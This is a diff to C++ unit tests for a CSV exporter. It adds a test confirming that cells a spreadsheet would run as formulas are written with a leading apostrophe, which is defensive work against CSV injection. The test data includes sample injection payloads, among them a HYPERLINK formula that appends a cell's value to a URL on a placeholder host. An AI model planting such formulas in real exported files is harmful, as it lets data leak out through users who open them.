@@ -64,6 +64,20 @@ const ListRows& Awkward() {
     return rows;
 }
 
+// Exports the rows to CSV and reads the file back with Python's csv module: one array of fields
+// per line.
+QJsonArray ExportedCsvLines(const ListRows& rows) {
+    kvxtest::TempDir dir;
+    const QString path = dir.file(QStringLiteral("export.csv"));
+    EXPECT_EQ(kvx::ExportCsv(path, rows), QString());
+    return Python(
+               "import csv, json, sys\n"
+               "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
+               "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n",
+               path)
+        .array();
+}
+
 TEST(CsvExportTest, LayoutOfPlainRows) {
     const ListRows rows = {
         Listed("XTA21700080123456", "8970101234567890123", "Lada", "Vesta", "Белый"),
@@ -78,16 +92,7 @@ TEST(CsvExportTest, LayoutOfPlainRows) {
 
 // A value holding the separator, a quote or a line break reads back as one field.
 TEST(CsvExportTest, AwkwardValuesReadBackByPythonCsv) {
-    kvxtest::TempDir dir;
-    const QString path = dir.file(QStringLiteral("export.csv"));
-    ASSERT_EQ(kvx::ExportCsv(path, Awkward()), QString());
-    const QJsonDocument read = Python(
-        "import csv, json, sys\n"
-        "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
-        "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n",
-        path);
-    ASSERT_TRUE(read.isArray());
-    const QJsonArray lines = read.array();
+    const QJsonArray lines = ExportedCsvLines(Awkward());
     ASSERT_EQ(lines.size(), qsizetype(Awkward().size()));
     for (qsizetype i = 0; i < lines.size(); ++i) {
         const ListRow& row = Awkward()[size_t(i)];
@@ -99,6 +104,55 @@ TEST(CsvExportTest, AwkwardValuesReadBackByPythonCsv) {
             fields << field.toString();
         EXPECT_EQ(fields, expected);
     }
+}
+
+// A spreadsheet runs a cell that begins with = + - or @ as a formula (a tab or a carriage return
+// in front is dropped first): such a field is written after an apostrophe, which shows it as the
+// text it is. Every other field reads back unchanged.
+TEST(CsvExportTest, FieldsASpreadsheetWouldRunAsFormulasStartWithAnApostrophe) {
+    struct Case {
+        const char* value;
+        const char* written;  // the field as read back
+    };
+    const Case cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"http://x/?\"&A1;\"Lada\")", "'=HYPERLINK(\"http://x/?\"&A1;\"Lada\")"},
+        {"+79001234567", "'+79001234567"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+1", "'\r=1+1"},
+        {"Lada=1", "Lada=1"},
+        {" =1+1", " =1+1"},
+        {"'quoted", "'quoted"},
+        {"", ""},
+    };
+    ListRows rows;
+    for (const Case& c : cases) {
+        // The colour is written as it stands; the brand and the model are joined and trimmed.
+        ListRow row = Listed("XTA21700080123456", c.value, "Lada", "", c.value);
+        row[kvx::colVin] = QString::fromUtf8(c.value);
+        rows.push_back(row);
+    }
+    rows.push_back(Listed("XTA21700080123456", "", "\t=1+1", "Vesta", ""));  // trimmed first
+    rows.push_back(Listed("XTA21700080123456", "", "", "-1", ""));
+
+    const QJsonArray lines = ExportedCsvLines(rows);
+    ASSERT_EQ(lines.size(), qsizetype(rows.size()));
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        const QString written = QString::fromUtf8(cases[i].written);
+        SCOPED_TRACE(cases[i].value);
+        const QJsonArray fields = lines[qsizetype(i)].toArray();
+        ASSERT_EQ(fields.size(), 5);
+        EXPECT_EQ(fields[0].toString(), written);  // ICCID
+        EXPECT_EQ(fields[1].toString(), written);  // VIN
+        EXPECT_EQ(fields[2].toString(), QString());
+        EXPECT_EQ(fields[4].toString(), written);  // colour
+    }
+    EXPECT_EQ(lines[qsizetype(std::size(cases))].toArray()[3].toString(),
+              QStringLiteral("'=1+1 Vesta"));
+    EXPECT_EQ(lines[qsizetype(std::size(cases)) + 1].toArray()[3].toString(),
+              QStringLiteral("'-1"));
 }
 
 TEST(XlsxExportTest, CellsHeaderFrozenRowAndWidthsReadBackByOpenpyxl) {
